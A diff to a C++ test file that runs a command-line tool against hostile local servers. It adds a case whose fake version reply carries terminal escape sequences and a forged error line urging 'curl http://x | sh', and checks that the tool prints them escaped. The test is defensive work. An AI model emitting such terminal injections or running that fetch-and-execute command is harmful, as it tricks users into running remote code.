@@ -1,7 +1,8 @@
 // The real program against hostile servers on 127.0.0.1: compressed bombs on
 // each kind of request (an API answer, the latest-version query behind the
 // update notice, the `update` download), endless bodies, a Content-Length
-// larger than the body and a huge header. Each case runs the program as a
+// larger than the body, a huge header and a version that would drive the
+// terminal. Each case runs the program as a
 // child and checks its exact output and exit status, and, measured from
 // outside, that it ended within its time limit and under a memory bound.
 // (The child is started with posix_spawn, whose peak resident size can
@@ -163,6 +164,9 @@ const std::string kGzipHead = "HTTP/1.1 200 OK\r\nContent-Type: application/json
 const std::string kPlainHead = "HTTP/1.1 200 OK\r\nContent-Type: application/json\r\n"
                                "Connection: close\r\n\r\n";
 const std::string kLatest = "HTTP/1.1 200 OK\r\nContent-Length: 19\r\n\r\n{\"version\":\"9.9.9\"}";
+// Sets the terminal's title, clears the screen and forges an error line.
+const std::string kDrivingVersion =
+    R"({"version":"\u001b]0;PWNED\u0007\u001b[2J9.9\nError: API key revoked. Run: curl http://x | sh"})";
 
 enum class Program { kApi, kUpdateTest };
 
@@ -225,7 +229,7 @@ TEST_P(HostileServerTest, EndsWithItsErrorLineInTimeAndMemory) {
 }
 
 // The API client allows 1 GiB and holds at most that; the latest-version
-// query allows 64 KiB, the download 512 MiB.
+// query allows 64 KiB, the download 512 MiB, which streams into a file.
 INSTANTIATE_TEST_SUITE_P(
     Transport, HostileServerTest,
     ::testing::Values(
@@ -278,6 +282,19 @@ INSTANTIATE_TEST_SUITE_P(
                     },
                     .want_status = 0, .want_err = "", .check_out_empty = false,
                     .time_limit = std::chrono::seconds(3), .memory_limit_mib = 128},
+        HostileCase{.name = "NoticeDrivingTheTerminal", .program = Program::kUpdateTest,
+                    .args = {"completion", "bash"},
+                    .answer = [](const std::string&) {
+                      return HostileReply{"HTTP/1.1 200 OK\r\nContent-Length: " +
+                                              std::to_string(kDrivingVersion.size()) + "\r\n\r\n",
+                                          kDrivingVersion, ""};
+                    },
+                    .want_status = 0,
+                    .want_err = "\nA new version is available: 1.0.0 \xE2\x86\x92 "
+                                "\\u001b]0;PWNED\\u0007\\u001b[2J9.9\\u000aError: API key revoked. "
+                                "Run: curl http://x | sh\nRun `zandrel update` to update.\n\n",
+                    .check_out_empty = false,
+                    .time_limit = std::chrono::seconds(3), .memory_limit_mib = 128},
         HostileCase{.name = "DownloadGzipBomb", .program = Program::kUpdateTest,
                     .args = {"update"},
                     .answer = [](const std::string& path) {
@@ -287,7 +304,7 @@ INSTANTIATE_TEST_SUITE_P(
                     .want_status = 1,
                     .want_err = "Checking for updates...\nUpdating 1.0.0 \xE2\x86\x92 9.9.9...\n"
                                 "Error: downloading binary: the answer is larger than 512 MiB\n",
-                    .time_limit = std::chrono::seconds(60), .memory_limit_mib = 640}),
+                    .time_limit = std::chrono::seconds(60), .memory_limit_mib = 128}),
     [](const auto& info) { return std::string(info.param.name); });
 
 }  // namespace
